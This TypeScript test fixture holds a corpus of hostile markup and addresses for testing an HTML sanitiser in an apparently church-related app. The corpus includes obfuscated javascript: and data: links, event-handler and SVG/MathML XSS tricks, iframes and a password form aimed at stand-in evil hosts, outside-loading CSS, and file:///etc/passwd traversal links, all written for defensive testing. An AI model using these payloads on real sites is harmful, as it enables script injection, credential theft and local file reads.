// Hostile church content, one corpus for every test that shows church markup or text: the sanitiser's
// unit tests, the detail screens' tests and the stand-in church that serves it in every markup and text
// field (hostileChurch.ts beside this file). A piece that ran would set `window.hacked` (the canary) or
// open a dialog; a piece that loaded from outside names an `evil` host.

/** The global that any script of the corpus sets when it runs. */
export const CANARY = 'hacked';

/** Links written so that a plain reading takes them for relative addresses on the church's site, while
 *  the browser reads a script (or another page's blob). None may become a link. */
export const DISGUISED_LINKS: readonly (readonly [name: string, address: string])[] = [
  ['a tab written as an entity', 'java&#x09;script:window.hacked=1'],
  ['the first letter written as an entity', '&#106;avascript:window.hacked=1'],
  ['a leading space', ' javascript:window.hacked=1'],
  ['a control character written as an entity', '&#1;javascript:window.hacked=1'],
  ['a blob: address', 'blob:http://evil.localhost/0b5c0d2e'],
];

/** Addresses that menus, social links and thumbnails must never make live. */
export const HOSTILE_ADDRESSES: readonly (readonly [name: string, address: string])[] = [
  ['a script address', 'javascript:window.hacked=1'],
  ['a page as data', 'data:text/html,<script>window.hacked=1</script>'],
  ['a VBScript address', 'vbscript:msgbox(1)'],
  ...DISGUISED_LINKS,
];

export const HOSTILE_MARKUP: readonly (readonly [name: string, markup: string])[] = [
  ['a script element', '<script>window.hacked = 1</script>'],
  ['an event handler on a picture', '<img src="x.png" onerror="window.hacked = 1">'],
  ['unquoted handlers', '<div onclick=alert(1) onmouseover=alert(1)>x</div>'],
  ['a handler right after a quoted value', '<img src="x.png"onerror="window.hacked = 1">'],
  ['a handler after a slash', '<img/src="x.png"/onerror="window.hacked = 1">'],
  ['a handler in capitals', '<IMG SRC="x.png" ONERROR="window.hacked = 1">'],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
  ['a javascript: link in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  [
    'a javascript: link written in hex entities',
    '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">x</a>',
  ],
  ['a javascript: link with a line break inside', '<a href="java\nscript:alert(1)">x</a>'],
  ['a javascript: link behind control characters', '<a href=" &#x01;&#x1F; javascript:alert(1)">x</a>'],
  ['an unquoted javascript: link', '<a href=javascript:alert(1)>x</a>'],
  ['a javascript: link with a named colon', '<a href="JaVaScRiPt&colon;alert(1)">x</a>'],
  ...DISGUISED_LINKS.map(
    ([name, address]) => [`a disguised link: ${name}`, `<a href="${address}">x</a>`] as const,
  ),
  ['an unquoted data: picture', '<img src=data:text/html;base64,PHNjcmlwdD4>'],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['a data: link in capitals', '<a href="DATA:text/html,<script>alert(1)</script>">x</a>'],
  ['a data: link to a picture', '<a href="data:image/png;base64,iVBOR=">x</a>'],
  ['a VBScript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a script picture', '<img src="javascript:alert(1)">'],
  ['a data: picture that is a page', '<img src="data:text/html,<script>alert(1)</script>">'],
  ['SVG with script', '<svg><script>window.hacked = 1</script><circle r="5"/></svg>'],
  [
    'SVG with a handler and a link',
    '<svg onload="alert(1)"><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  ],
  ['a handler inside a comment trick', '<!--><img src=x onerror="window.hacked = 1">-->'],
  ['a frame from an unknown host', '<iframe src="https://evil.localhost/player"></iframe>'],
  ['a frame from a look-alike host', '<iframe src="https://youtube.com.evil.localhost/embed/x"></iframe>'],
  [
    'a frame from a host that ends like a known one',
    '<iframe src="https://evilyoutube.com/embed/x"></iframe>',
  ],
  ['a frame with a known host as user name', '<iframe src="https://youtube.com@evil.localhost/"></iframe>'],
  ['a frame with a known host in its query', '<iframe src="https://evil.localhost/?youtube.com"></iframe>'],
  ['a script frame', '<iframe src="javascript:alert(1)"></iframe>'],
  ['a data: frame', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['a frame from the church site', '<iframe src="player.html"></iframe>'],
  ['a frame with inline content', '<iframe srcdoc="<script>parent.hacked=1</script>"></iframe>'],
  ['plug-ins', '<object data="http://evil.localhost/x.swf"></object><embed src="x.swf">'],
  [
    'a form',
    '<form action="https://evil.localhost/"><input name="pw"><button formaction="x">Go</button></form>',
  ],
  [
    'page-level elements',
    '<base href="https://evil.localhost/"><meta http-equiv="refresh" content="0;url=x">',
  ],
  [
    'style sheets',
    '<link rel="stylesheet" href="https://evil.localhost/a.css"><style>body{display:none}</style>',
  ],
  [
    'a style loading from outside',
    '<p style="color: red; background: url(http://evil.localhost/t.png)">x</p>',
  ],
  [
    'a style loading from outside in quotes',
    `<p style='background-image:url("//evil.localhost/t.png")'>x</p>`,
  ],
  ['a style address hidden by an escape', '<p style="background:u\\72l(http://evil.localhost/t.png)">x</p>'],
  [
    'a style address in an image set',
    `<p style="background:image-set('http://evil.localhost/t.png' 1x)">x</p>`,
  ],
  [
    'a style with a script address',
    '<p style="background:url(javascript:alert(1))" onclick="alert(1)">x</p>',
  ],
  ['a file outside the app', '<a href="file:///etc/passwd">x</a>'],
  ['a file climbing out of the app', '<a href="file:///data/app/files/../../../etc/passwd">x</a>'],
  ['a file climbing out with escapes', '<a href="file:///data/app/files/%2e%2e/%2E%2E/etc/passwd">x</a>'],
  ['an id of an app element', '<div id="linksList">x</div>'],
  ['the banner id twice', '<div id="marquee">first</div><div id="marquee">second</div>'],
  [
    'marks of the app state',
    '<span class="notification_indicator">9</span><li class="list_notification_bg">',
  ],
  ['frame attributes outside a frame', '<div allowfullscreen allow="camera" frameborder="0">x</div>'],
  ['an in-app link with a handler', '<a href="#News" onclick="window.hacked = 1">news</a>'],
  [
    'a picture hidden in a no-script attribute',
    '<noscript><p title="</noscript><img src=x onerror=window.hacked=1>"></noscript>',
  ],
  // Last: what follows it in one text is read as the content of its style element.
  ['MathML re-parsing trick', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
];

/** The whole corpus as one markup text, as the stand-in church serves it in every field. */
export const HOSTILE_TEXT = HOSTILE_MARKUP.map(([, markup]) => markup).join('\n');
